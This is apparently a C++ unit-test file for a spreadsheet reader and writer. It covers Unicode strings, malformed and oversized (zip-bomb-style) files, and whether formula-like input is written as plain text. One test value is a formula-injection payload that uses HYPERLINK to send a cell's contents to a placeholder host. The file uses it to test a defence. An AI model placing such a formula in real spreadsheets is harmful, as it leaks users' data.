@@ -1,0 +1,188 @@
+// Spreadsheet files made by hand, by the writer and by a spreadsheet library, read back.
+#include <minizip/zip.h>
+
+#include <gtest/gtest.h>
+
+#include <cstdio>
+#include <fstream>
+#include <map>
+
+#include "tests/support/temp_folder.h"
+#include "workbook/workbook_reader.h"
+#include "workbook/workbook_writer.h"
+
+namespace lexomir::testing {
+namespace {
+
+// A zip of the given parts, as a workbook is.
+void make_zip(const std::string& path, const std::map<std::string, std::string>& parts) {
+  zipFile zip = zipOpen64(path.c_str(), APPEND_STATUS_CREATE);
+  ASSERT_NE(zip, nullptr);
+  for (const auto& [name, bytes] : parts) {
+    ASSERT_EQ(zipOpenNewFileInZip64(zip, name.c_str(), nullptr, nullptr, 0, nullptr, 0, nullptr, Z_DEFLATED,
+                                    Z_DEFAULT_COMPRESSION, 1),
+              ZIP_OK);
+    ASSERT_EQ(zipWriteInFileInZip(zip, bytes.data(), static_cast<unsigned>(bytes.size())), ZIP_OK);
+    zipCloseFileInZip(zip);
+  }
+  zipClose(zip, nullptr);
+}
+
+const std::string kWorkbookXml =
+    R"(<workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" )"
+    R"(xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships">)"
+    R"(<sheets><sheet name="标题" sheetId="1" r:id="rId7"/><sheet name="other" sheetId="2" r:id="rId8"/>)"
+    R"(</sheets></workbook>)";
+const std::string kRelations =
+    R"(<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
+    R"(<Relationship Id="rId8" Target="worksheets/sheet1.xml"/>)"
+    R"(<Relationship Id="rId7" Target="/xl/worksheets/titles.xml"/></Relationships>)";
+
+std::string sheet(const std::string& rows) {
+  return R"(<x:worksheet xmlns:x="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><x:sheetData>)" +
+         rows + "</x:sheetData></x:worksheet>";
+}
+
+TEST(WorkbookReader, TakesTheFirstSheetWithEveryKindOfString) {
+  TempDir folder;
+  const std::string strings =
+      R"(<sst><si><t>北京大学</t></si><si><r><t>图书</t></r><r><t xml:space="preserve">馆 </t></r></si>)"
+      R"(<si><t>东京</t><rPh><t>とうきょう</t></rPh></si></sst>)";
+  const std::string rows =
+      R"(<x:row r="1"><x:c r="A1" t="s"><x:v>0</x:v></x:c><x:c r="C1" t="inlineStr"><x:is><x:t>a&amp;b</x:t></x:is></x:c></x:row>)"
+      R"(<x:row r="3"><x:c r="A3" t="s"><x:v>1</x:v></x:c><x:c t="n"><x:v>2024</x:v></x:c></x:row>)"
+      R"(<x:row><x:c t="s"><x:v>2</x:v></x:c><x:c t="b"><x:v>1</x:v></x:c></x:row>)";
+  make_zip(folder.file("t.xlsx"), {{"xl/workbook.xml", kWorkbookXml},
+                                   {"xl/_rels/workbook.xml.rels", kRelations},
+                                   {"xl/sharedStrings.xml", strings},
+                                   {"xl/worksheets/sheet1.xml", sheet("")},
+                                   {"xl/worksheets/titles.xml", sheet(rows)}});
+  std::string error;
+  const auto read = read_first_worksheet(folder.file("t.xlsx"), error);
+  ASSERT_TRUE(read) << error;
+  EXPECT_EQ(read->name, "标题");
+  EXPECT_EQ(read->columns, 3u);
+  EXPECT_EQ(column_texts(*read, 0), (std::vector<std::string>{"北京大学", "图书馆 ", "东京"}));
+  EXPECT_EQ(column_texts(*read, 1), (std::vector<std::string>{"2024", "TRUE"}));
+  EXPECT_EQ(column_texts(*read, 2), (std::vector<std::string>{"a&b"}));
+}
+
+TEST(WorkbookReader, RefusesWhatIsNoWorkbookOrTooMuch) {
+  TempDir folder;
+  std::ofstream(folder.file("notes.xlsx")) << "北京大学\n";
+  make_zip(folder.file("no-workbook.xlsx"), {{"word/document.xml", "<w/>"}});
+  make_zip(folder.file("bad-xml.xlsx"), {{"xl/workbook.xml", "<workbook><sheets>"}});
+  make_zip(folder.file("bad-string.xlsx"),
+           {{"xl/workbook.xml", "<workbook/>"},
+            {"xl/worksheets/sheet1.xml", sheet(R"(<row><c t="s"><v>5</v></c></row>)")}});
+  // Highly compressible: the part is small in the zip and large out of it.
+  make_zip(folder.file("bomb.xlsx"),
+           {{"xl/workbook.xml", "<workbook/>"},
+            {"xl/worksheets/sheet1.xml",
+             sheet("<row><c t=\"inlineStr\"><is><t>" + std::string(4 << 20, 'a') + "</t></is></c></row>")}});
+  make_zip(folder.file("far.xlsx"),
+           {{"xl/workbook.xml", "<workbook/>"},
+            {"xl/worksheets/sheet1.xml", sheet(R"(<row r="1048577"><c><v>1</v></c></row>)")}});
+  WorksheetLimits limits;
+  limits.largest_part = 1 << 20;
+  const std::vector<std::pair<std::string, std::string>> cases = {
+      {"notes.xlsx", "is not an .xlsx workbook"},
+      {"no-workbook.xlsx", "no xl/workbook.xml"},
+      {"bad-xml.xlsx", "not well-formed XML"},
+      {"bad-string.xlsx", "does not hold"},
+      {"bomb.xlsx", "larger than 1 MB"},
+      {"far.xlsx", "more rows"},
+      {"missing.xlsx", "is not an .xlsx workbook"},
+  };
+  for (const auto& [name, said] : cases) {
+    std::string error;
+    EXPECT_FALSE(read_first_worksheet(folder.file(name), error, limits)) << name;
+    EXPECT_NE(error.find(said), std::string::npos) << name << ": " << error;
+  }
+}
+
+TEST(WorkbookReader, AFarCellCostsOneCell) {
+  TempDir folder;
+  make_zip(folder.file("far.xlsx"),
+           {{"xl/workbook.xml", "<workbook/>"},
+            {"xl/worksheets/sheet1.xml", sheet(R"(<row r="1048576"><c r="XFD1048576"><v>1</v></c></row>)")}});
+  std::string error;
+  const auto read = read_first_worksheet(folder.file("far.xlsx"), error);
+  ASSERT_TRUE(read) << error;
+  ASSERT_EQ(read->cells.size(), 1u);
+  EXPECT_EQ(read->cells[0].row, 1048575u);
+  EXPECT_EQ(read->cells[0].column, 16383u);
+}
+
+// What a spreadsheet program makes of the file, through openpyxl (Debian's, hence its python3): one line per
+// cell, "sheet!A1 type value".
+std::string as_openpyxl_sees_it(const std::string& path) {
+  const std::string command =
+      "/usr/bin/python3 -c 'import sys, openpyxl\n"
+      "book = openpyxl.load_workbook(sys.argv[1])\n"
+      "for ws in book.worksheets:\n"
+      "  for row in ws.iter_rows():\n"
+      "    for c in row:\n"
+      "      if c.value is not None: print(ws.title + \"!\" + c.coordinate, c.data_type, c.value)\n' " +
+      path;
+  std::string out;
+  if (FILE* pipe = popen(command.c_str(), "r")) {
+    char buffer[4096];
+    std::size_t got = 0;
+    while ((got = fread(buffer, 1, sizeof buffer, pipe)) > 0) out.append(buffer, got);
+    pclose(pipe);
+  }
+  return out;
+}
+
+TEST(WorkbookWriter, WordsAreTextNeverFormulas) {
+  TempDir folder;
+  WorkbookSheet titles{"titles", {"title", "result"}, {}};
+  titles.rows.push_back({{"=1+1"}, {"=HYPERLINK(\"http://x/?\"&A1,\"点\")；"}});
+  titles.rows.push_back({{"+1+2"}, {"@SUM(A1)"}});
+  WorkbookSheet words{"words", {"word", "count"}, {}};
+  words.rows.push_back({{"-3+4"}, WorkbookCell::of_number(2)});
+  const std::string path = folder.file("answers.xlsx");
+  const WorkbookWritten written = write_workbook(path, {titles, words});
+  ASSERT_TRUE(written.ok) << written.error;
+
+  EXPECT_EQ(as_openpyxl_sees_it(path),
+            "titles!A1 s title\ntitles!B1 s result\n"
+            "titles!A2 s =1+1\ntitles!B2 s =HYPERLINK(\"http://x/?\"&A1,\"点\")；\n"
+            "titles!A3 s +1+2\ntitles!B3 s @SUM(A1)\n"
+            "words!A1 s word\nwords!B1 s count\nwords!A2 s -3+4\nwords!B2 n 2\n");
+  std::string error;
+  const auto read = read_first_worksheet(path, error);
+  ASSERT_TRUE(read) << error;
+  EXPECT_EQ(column_texts(*read, 0), (std::vector<std::string>{"title", "=1+1", "+1+2"}));
+}
+
+TEST(WorkbookWriter, ALongTextIsCutAtWhatACellHoldsAndCounted) {
+  TempDir folder;
+  std::string long_text;
+  for (std::size_t i = 0; i < kLongestCellCharacters + 5; ++i) long_text += "词";
+  const WorkbookWritten written = write_workbook(folder.file("long.xlsx"), {{"s", {}, {{{long_text}}}}});
+  ASSERT_TRUE(written.ok) << written.error;
+  EXPECT_EQ(written.cells_cut, 1u);
+  std::string error;
+  const auto read = read_first_worksheet(folder.file("long.xlsx"), error);
+  ASSERT_TRUE(read) << error;
+  ASSERT_EQ(read->cells.size(), 1u);
+  EXPECT_EQ(read->cells[0].text.size(), kLongestCellCharacters * 3);
+}
+
+TEST(WorkbookWriter, AFailedWriteLeavesTheOldFile) {
+  TempDir folder;
+  std::ofstream(folder.file("old.xlsx")) << "old";
+  // A sheet name Excel refuses makes the workbook fail before anything is replaced.
+  const WorkbookWritten written = write_workbook(folder.file("old.xlsx"), {{"bad/name", {}, {}}});
+  EXPECT_FALSE(written.ok);
+  EXPECT_FALSE(written.error.empty());
+  std::ifstream in(folder.file("old.xlsx"));
+  std::string content;
+  std::getline(in, content);
+  EXPECT_EQ(content, "old");
+}
+
+}  // namespace
+}  // namespace lexomir::testing
